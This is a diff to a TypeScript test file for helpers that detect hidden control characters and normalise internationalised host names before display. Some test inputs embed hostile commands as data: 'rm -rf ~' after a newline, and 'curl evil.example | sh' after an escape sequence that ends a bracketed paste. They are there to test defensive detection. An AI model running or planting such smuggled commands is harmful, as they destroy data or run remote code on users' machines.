@@ -2,7 +2,17 @@ import { domainToASCII, domainToUnicode } from 'node:url';
 
 import * as fc from 'fast-check';
 
-import { cardField, displayHost, displayOrigin, displayText, displayUrlHost, withoutBidiControls } from './displayText';
+import {
+  displayHost,
+  displayOrigin,
+  displayText,
+  displayUrlHost,
+  hasHiddenCharacters,
+  hostForms,
+  serverText,
+  withoutBidiControls,
+} from './displayText';
+import { texts } from '@/texts';
 
 const CONTROLS = ['\u061C', '\u200E', '\u200F', '\u202A', '\u202B', '\u202C', '\u202D', '\u202E', '\u2066', '\u2067', '\u2068', '\u2069'];
 
@@ -25,7 +35,7 @@ describe('displayText', () => {
   });
 
   it('cuts a 200 kB field to 200 characters', () => {
-    const shown = cardField('é'.repeat(200_000));
+    const shown = serverText('é'.repeat(200_000));
     expect(Array.from(shown)).toHaveLength(200);
     expect(shown.endsWith('é…')).toBe(true);
   });
@@ -42,6 +52,42 @@ describe('displayText', () => {
   });
 });
 
+describe('hasHiddenCharacters', () => {
+  it.each([
+    ['a newline', 'play.example.org:25565\nrm -rf ~'],
+    ['a carriage return', 'play.example.org\r'],
+    ['a tab', 'play\t.example.org'],
+    ['the end of a bracketed paste', 'play.example.org:25565\u001B[201~curl evil.example | sh'],
+    ['NUL', 'play\u0000.example.org'],
+    ['DEL', 'play\u007F.example.org'],
+    ['a C1 control (NEL)', 'play\u0085.example.org'],
+    ['the last C1 control', 'play\u009F.example.org'],
+    ['a line separator', 'play\u2028.example.org'],
+    ['a paragraph separator', 'play\u2029.example.org'],
+    ['a zero-width space', 'play\u200B.example.org'],
+    ['a zero-width non-joiner', 'play\u200C.example.org'],
+    ['a zero-width joiner', 'play\u200D.example.org'],
+    ['a word joiner', 'play\u2060.example.org'],
+    ['a byte-order mark', '\uFEFFplay.example.org'],
+    ['a soft hyphen', 'play\u00AD.example.org'],
+    ['a tag character', 'play.example.org\u{E0041}'],
+    ...CONTROLS.map((c) => [`the bidirectional control U+${c.codePointAt(0)!.toString(16).toUpperCase().padStart(4, '0')}`, `play.${c}example.org`]),
+  ])('finds %s', (_, text) => {
+    expect(hasHiddenCharacters(text)).toBe(true);
+  });
+
+  it.each([
+    ['a host and port', 'play.example.org:25565'],
+    ['an IPv6 address', '[2001:db8::1]:25565'],
+    ['letters of any script, and spaces', 'münchen.example ×  аpi.example 中文'],
+    ['the neighbours of the ranges', '\u0020\u007E\u00A0\u00AC\u00AE\u061B\u061D\u180D\u180F\u200A\u202F\u205F\u2070\uFEFE\uFFF8\uFFFC'],
+    ['an emoji with its astral neighbours', '😀\u{E0080}\u{DFFFF}'],
+    ['300 characters', `${'a'.repeat(290)}.org:25565`],
+  ])('finds nothing in %s', (_, text) => {
+    expect(hasHiddenCharacters(text)).toBe(false);
+  });
+});
+
 describe('displayHost and displayOrigin', () => {
   it.each([
     ['xn--pi-6kc.korvalo.app', 'xn--pi-6kc.korvalo.app (аpi.korvalo.app)'],
@@ -54,20 +100,59 @@ describe('displayHost and displayOrigin', () => {
     expect(displayHost(host)).toBe(shown);
   });
 
-  it('gives the forms Node gives, whichever form the host comes in', () => {
-    const letter = fc.constantFrom(...'abkz09éüñçаросеяαβλ中文한');
+  it('gives the forms Node gives (UTS #46 too), whichever form the host comes in, and refuses what Node refuses', () => {
+    // Capitals and full-width letters are mapped; ß and ς are read otherwise by IDNA 2003; a
+    // joiner with no virama before it is refused by both. (ẞ is left out: Node before Unicode
+    // 15.1 maps it to "ss", tr46 to ß.)
+    const letter = fc.constantFrom(...'abkz09éüñçаросеяαβλ中文한ÉЯΛＡｂ１ßς\u200D');
     const label = fc.array(letter, { minLength: 1, maxLength: 10 }).map((cs) => cs.join(''));
     fc.assert(
       fc.property(fc.array(label, { minLength: 1, maxLength: 3 }), (labels) => {
         const host = `${labels.join('.')}.example`;
         const ascii = domainToASCII(host);
+        if (ascii === '') {
+          expect(hostForms(host)).toEqual({ refused: expect.stringMatching(/^Nom d'hôte invalide : /) });
+          return;
+        }
         const unicode = domainToUnicode(ascii);
         const expected = ascii === unicode ? ascii : `${ascii} (${unicode})`;
-        expect(displayHost(host)).toBe(expected);
+        if (/[ßς]/.test(unicode)) {
+          expect(hostForms(host)).toEqual({ refused: texts.errors.host.ambiguous(host) });
+        } else {
+          expect(displayHost(host)).toBe(expected);
+        }
+        // In ASCII form a host is one host to every reader.
         expect(displayHost(ascii)).toBe(expected);
       }),
       { seed: 11, numRuns: 1000 },
     );
+  });
+
+  it.each([
+    ['full-width letters', 'ＡＰＩ.korvalo.app', 'api.korvalo.app', 'api.korvalo.app'],
+    ['an ideographic full stop', 'api。korvalo.app', 'api.korvalo.app', 'api.korvalo.app'],
+    ['capitals of another script', 'МИР.example', 'xn--h1ahn.example', 'мир.example'],
+    ['a Cyrillic look-alike', 'аpi.korvalo.app', 'xn--pi-6kc.korvalo.app', 'аpi.korvalo.app'],
+    ['an encoded ß, one host to every reader', 'xn--strae-oqa.example', 'xn--strae-oqa.example', 'straße.example'],
+    ['a loopback address in full-width digits', '１２７．０．０．１', '127.0.0.1', '127.0.0.1'],
+  ])('reads %s as the network does', (_name, host, ascii, unicode) => {
+    expect(hostForms(host)).toEqual({ ascii, unicode });
+  });
+
+  it.each([
+    ['ß, "ss" to IDNA 2003', 'straße.example', texts.errors.host.ambiguous('straße.example')],
+    ['a capital ẞ, "ss" to IDNA 2003', 'ẞ.example', texts.errors.host.ambiguous('ẞ.example')],
+    ['ς, "σ" to IDNA 2003', 'ς.example', texts.errors.host.ambiguous('ς.example')],
+    ['a joiner after a virama, dropped by IDNA 2003', 'क्\u200Dष.example', texts.errors.host.ambiguous('क्<U+200D>ष.example')],
+    ['a non-joiner after a virama, dropped by IDNA 2003', 'क्\u200Cष.example', texts.errors.host.ambiguous('क्<U+200C>ष.example')],
+    ['a joiner elsewhere', 'a\u200Db.example', texts.errors.host.invalid('a<U+200D>b.example')],
+    ['a non-joiner elsewhere', 'a\u200Cb.example', texts.errors.host.invalid('a<U+200C>b.example')],
+    ['bad punycode', 'xn--zz.example', texts.errors.host.invalid('xn--zz.example')],
+    ['a label of both directions', 'a\u05D0.example', texts.errors.host.invalid('a\u05D0.example')],
+    ['a right-to-left label beside one that starts with a digit', '\u05D0.1a.example', texts.errors.host.invalid('\u05D0.1a.example')],
+  ])('refuses a host with %s, and shows it as it came', (_name, host, message) => {
+    expect(hostForms(host)).toEqual({ refused: message });
+    expect(displayHost(host)).toBe(host);
   });
 
   it('shows an origin in its ASCII form, the Unicode form after it when they differ', () => {
